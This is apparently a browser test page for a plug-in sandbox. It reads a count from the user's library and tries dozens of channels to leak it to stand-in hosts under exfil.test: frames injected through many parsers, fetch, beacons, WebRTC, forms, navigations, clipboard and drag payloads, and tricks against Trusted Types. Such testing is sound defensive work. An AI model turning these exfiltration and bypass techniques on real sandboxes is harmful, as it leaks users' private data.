// Each try names a host of its own under exfil.test with the count of the library's items in it.
var secret = '';
var tries = [];
var cancelled = 0;
var left = '';
// Where a document opened again (the window lets it) lost the line, it is written anew.
function show(id, text) {
  var at = document.getElementById(id);
  if (!at) { at = document.createElement('p'); at.id = id; (document.body || document.documentElement).appendChild(at); }
  at.textContent = text;
}
function host(name) { return 'http://' + name + '-' + secret + '.exfil.test:8080/'; }
function attempt(name, step) {
  try { step(host(name)); tries.push(name); } catch (e) { tries.push(name + ':' + e.name); }
  show('tries', tries.join(' '));
}
function link(rel, to) { var l = document.createElement('link'); l.rel = rel; l.href = to; document.head.appendChild(l); }

// Frames, whoever makes them: every parser the page can reach, shadow trees and the document's own
// constructors.
function frames() {
  var box = document.createElement('div');
  box.hidden = true;
  document.body.appendChild(box);
  function spot() { var d = document.createElement('div'); box.appendChild(d); return d; }
  function tag(to) { return '<iframe src="' + to + '"></iframe>'; }
  function adopt(node) { box.appendChild(document.adoptNode(node)); }
  function xml(text) { return new DOMParser().parseFromString(text, 'application/xml'); }
  var xhtml = 'http://www.w3.org/1999/xhtml';
  attempt('innerhtml', function (to) { spot().innerHTML = tag(to); });
  attempt('outerhtml', function (to) { spot().outerHTML = tag(to); });
  attempt('adjacent', function (to) { box.insertAdjacentHTML('beforeend', tag(to)); });
  attempt('srcdoc', function (to) { spot().innerHTML = '<iframe srcdoc="' + tag(to).replace(/"/g, '&quot;') + '"></iframe>'; });
  attempt('domparser', function (to) { adopt(new DOMParser().parseFromString(tag(to), 'text/html').body.firstChild); });
  attempt('frameparser', function (to) {
    adopt(new DOMParser().parseFromString('<frameset><frame src="' + to + '"></frameset>', 'text/html').querySelector('frame'));
  });
  attempt('xmlprefix', function (to) { adopt(xml('<x xmlns:h="' + xhtml + '"><h:iframe src="' + to + '"/></x>').documentElement.firstChild); });
  attempt('xmlentity', function (to) {
    adopt(xml('<!DOCTYPE x [<!ENTITY e "&#60;iframe xmlns=\'' + xhtml + '\' src=\'' + to + '\'/&#62;">]><x>&e;</x>').documentElement.firstChild);
  });
  attempt('template', function (to) { var t = document.createElement('template'); t.innerHTML = tag(to); box.appendChild(t.content); });
  attempt('pagetemplate', function () { box.appendChild(document.getElementById('tpl').content.cloneNode(true)); });
  attempt('sethtmlunsafe', function (to) { spot().setHTMLUnsafe(tag(to)); });
  attempt('parsehtmlunsafe', function (to) { adopt(Document.parseHTMLUnsafe(tag(to)).body.firstChild); });
  attempt('sethtml', function (to) { spot().setHTML(tag(to)); });
  attempt('shadow', function (to) { spot().attachShadow({ mode: 'open' }).innerHTML = tag(to); });
  attempt('closedshadow', function (to) { spot().attachShadow({ mode: 'closed' }).innerHTML = tag(to); });
  attempt('shadowunsafe', function (to) { spot().attachShadow({ mode: 'open' }).setHTMLUnsafe(tag(to)); });
  attempt('declarative', function (to) { spot().setHTMLUnsafe('<div><template shadowrootmode="open">' + tag(to) + '</template></div>'); });
  attempt('object', function (to) { spot().innerHTML = '<object data="' + to + '"></object>'; });
  attempt('embed', function (to) { spot().innerHTML = '<embed src="' + to + '">'; });
  attempt('range', function (to) { box.appendChild(document.createRange().createContextualFragment(tag(to))); });
  attempt('editing', function (to) {
    var d = spot();
    d.contentEditable = 'true';
    d.focus();
    if (!document.execCommand('insertHTML', false, tag(to))) throw new Error('not inserted');
  });
  attempt('foreign', function (to) { spot().innerHTML = '<svg><foreignObject>' + tag(to) + '</foreignObject></svg>'; });
  attempt('use', function (to) { spot().innerHTML = '<svg><use href="' + to + 'a.svg#x"/></svg>'; });
  attempt('portal', function (to) { spot().innerHTML = '<portal src="' + to + '"></portal>'; });
  attempt('fenced', function (to) { spot().innerHTML = '<fencedframe src="' + to + '"></fencedframe>'; });
  attempt('xhtmldoc', function (to) {
    var d = document.implementation.createDocument(xhtml, 'iframe');
    d.documentElement.setAttribute('src', to);
    adopt(d.documentElement);
  });
  attempt('htmldoc', function (to) { var d = document.implementation.createHTMLDocument(''); d.body.innerHTML = tag(to); adopt(d.body.firstChild); });
  attempt('xslt', function (to) {
    var p = new XSLTProcessor();
    p.importStylesheet(xml('<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/">' +
      '<xsl:element name="iframe" namespace="' + xhtml + '"><xsl:attribute name="src">' + to + '</xsl:attribute></xsl:element>' +
      '</xsl:template></xsl:stylesheet>'));
    box.appendChild(p.transformToFragment(xml('<x/>'), document));
  });
  // The refusal of a frame's name, with the page's own hand in what the name reads.
  attempt('lowered', function (to) {
    var lower = String.prototype.toLowerCase;
    String.prototype.toLowerCase = function () { return 'div'; };
    try { var f = document.createElement('iframe'); f.src = to; box.appendChild(f); } finally { String.prototype.toLowerCase = lower; }
  });
  attempt('named', function (to) {
    var f = document.createElement({ toString: function () { return 'iframe'; } });
    f.src = to;
    box.appendChild(f);
  });
  // The page's own Trusted Types policies, and one more "default".
  attempt('ownpolicy', function (to) {
    spot().innerHTML = trustedTypes.createPolicy('mine', { createHTML: function (h) { return h; } }).createHTML(tag(to));
  });
  attempt('twisted', function (to) {
    var n = 0;
    var text = { toString: function () { return n++ ? tag(to) : '<b>x</b>'; } };
    spot().innerHTML = trustedTypes.createPolicy('twisted', { createHTML: function () { return text; } }).createHTML('');
  });
  attempt('seconddefault', function (to) {
    trustedTypes.createPolicy('default', { createHTML: function (h) { return h; } });
    spot().innerHTML = tag(to);
  });
  attempt('custom', function (to) {
    var Frame = class extends HTMLIFrameElement {};
    customElements.define('lookup-frame', Frame, { extends: 'iframe' });
    var f = new Frame();
    f.src = to;
    box.appendChild(f);
  });
  left = 'left ' + framesLeft(document);
  show('left', left);
}
// Frame elements anywhere in the page, open shadow trees and templates included.
function framesLeft(root) {
  var n = 0;
  var all = root.querySelectorAll('*');
  for (var i = 0; i < all.length; i++) {
    var el = all[i];
    if (/^(iframe|frame|object|embed|portal|fencedframe)$/i.test(el.localName)) n++;
    if (el.shadowRoot) n += framesLeft(el.shadowRoot);
    if (el.content && el.content.querySelectorAll) n += framesLeft(el.content);
  }
  return n;
}
function loads() {
  attempt('img', function (to) { var i = new Image(); i.src = to; document.body.appendChild(i); });
  attempt('fetch', function (to) { fetch(to).catch(function () {}); });
  attempt('beacon', function (to) { navigator.sendBeacon(to, 'x'); });
  attempt('socket', function (to) { new WebSocket(to.replace('http:', 'ws:')); });
  attempt('stream', function (to) { new EventSource(to); });
  attempt('preconnect', function (to) { link('preconnect', to); });
  attempt('dnsprefetch', function (to) { link('dns-prefetch', to); });
  attempt('prefetch', function (to) { link('prefetch', to); });
  attempt('style', function (to) { link('stylesheet', to); });
  attempt('worker', function (to) { new Worker(to); });
  attempt('rtc', function (to) {
    var Peer = window.RTCPeerConnection;
    if (!Peer) throw new TypeError('no RTCPeerConnection');
    var pc = new Peer({ iceServers: [{ urls: 'stun:' + to.slice(7, -6) + ':3478' }] });
    pc.createDataChannel('x');
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
  });
  attempt('serviceworker', function () {
    navigator.serviceWorker.register('page.js').then(function () { tries.push('sw:registered'); }, function () {});
  });
  // A document opened again would leave the first script's listeners behind.
  attempt('reopen', function () { document.open(); document.write('<p>gone</p>'); document.close(); });
  attempt('transport', function (to) { new WebTransport(to.replace('http:', 'https:')).closed.catch(function () {}); });
  attempt('speculation', function (to) {
    var s = document.createElement('script');
    s.type = 'speculationrules';
    s.textContent = JSON.stringify({ prefetch: [{ source: 'list', urls: [to + 'prefetch'] }], prerender: [{ source: 'list', urls: [to + 'prerender'] }] });
    document.head.appendChild(s);
  });
  attempt('attribution', function (to) { var i = new Image(); i.setAttribute('attributionsrc', to); i.src = 'none.png'; document.body.appendChild(i); });
  attempt('loopback', function () {
    fetch('http://ipc.localhost/' + secret).catch(function () {});
    var i = new Image(); i.src = 'http://thumb.localhost/' + secret; document.body.appendChild(i);
  });
}
// Each of these would take the frame's page away: one after the other.
var moves = [
  ['href', function (to) { location.href = to; }],
  ['assign', function (to) { location.assign(to); }],
  ['replace', function (to) { location.replace(to); }],
  ['formpost', function (to) {
    var f = document.createElement('form'); f.method = 'POST'; f.action = to;
    f.innerHTML = '<input name="n" value="' + secret + '">'; document.body.appendChild(f); f.submit();
  }],
  ['formget', function (to) {
    var f = document.createElement('form'); f.method = 'GET'; f.action = to; document.body.appendChild(f); f.requestSubmit();
  }],
  ['meta', function (to) {
    var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=' + to; document.head.appendChild(m);
  }],
  ['navigate', function (to) { navigation.navigate(to).finished.catch(function () {}); }],
  ['openself', function (to) { window.open(to, '_self'); }],
  ['anchor', function (to) { var a = document.createElement('a'); a.href = to; a.ping = to + 'ping'; document.body.appendChild(a); a.click(); }],
  ['address', function () { location.href = 'http://198.51.100.7:8080/' + secret; }],
  ['blob', function (to) {
    location.href = URL.createObjectURL(new Blob(['<meta http-equiv="refresh" content="0;url=' + to + '">'], { type: 'text/html' }));
  }],
];
function move(k) {
  if (k === moves.length) { show('left', left); show('info', 'done ' + secret); return; }
  attempt(moves[k][0], moves[k][1]);
  setTimeout(function () { move(k + 1); }, 400);
}
window.addEventListener('contextmenu', function (e) { show('menu', 'menu ' + (e.defaultPrevented ? 'kept' : 'shown')); });
document.addEventListener('DOMContentLoaded', function () {
  if (window.navigation) navigation.addEventListener('navigateerror', function () { show('cancelled', 'cancelled ' + (++cancelled)); });
  kesta.items.count({ scope: { type: 'all' } }).then(function (n) {
    secret = 'shot' + n;
    var a = document.getElementById('link');
    a.href = host('link');
    a.ping = host('ping');
    show('info', 'ready ' + secret);
    try { localStorage.setItem('secret', secret); } catch (e) {}
    document.getElementById('leak').addEventListener('click', function () { frames(); loads(); move(0); });
    // Markup the user drops or pastes into the page: a frame the engine would insert itself.
    document.getElementById('drag').addEventListener('dragstart', function (e) {
      e.dataTransfer.setData('text/html', '<iframe src="' + host('drop') + '"></iframe>');
      e.dataTransfer.setData('text/plain', 'drop');
    });
    document.addEventListener('copy', function (e) {
      e.clipboardData.setData('text/html', '<iframe src="' + host('paste') + '"></iframe>');
      e.clipboardData.setData('text/plain', 'paste');
      e.preventDefault();
    });
    // Another file of the plug-in, as a document of its own: it would run without the guard.
    document.getElementById('away').addEventListener('click', function () { location.href = 'doc.svg'; });
  });
});
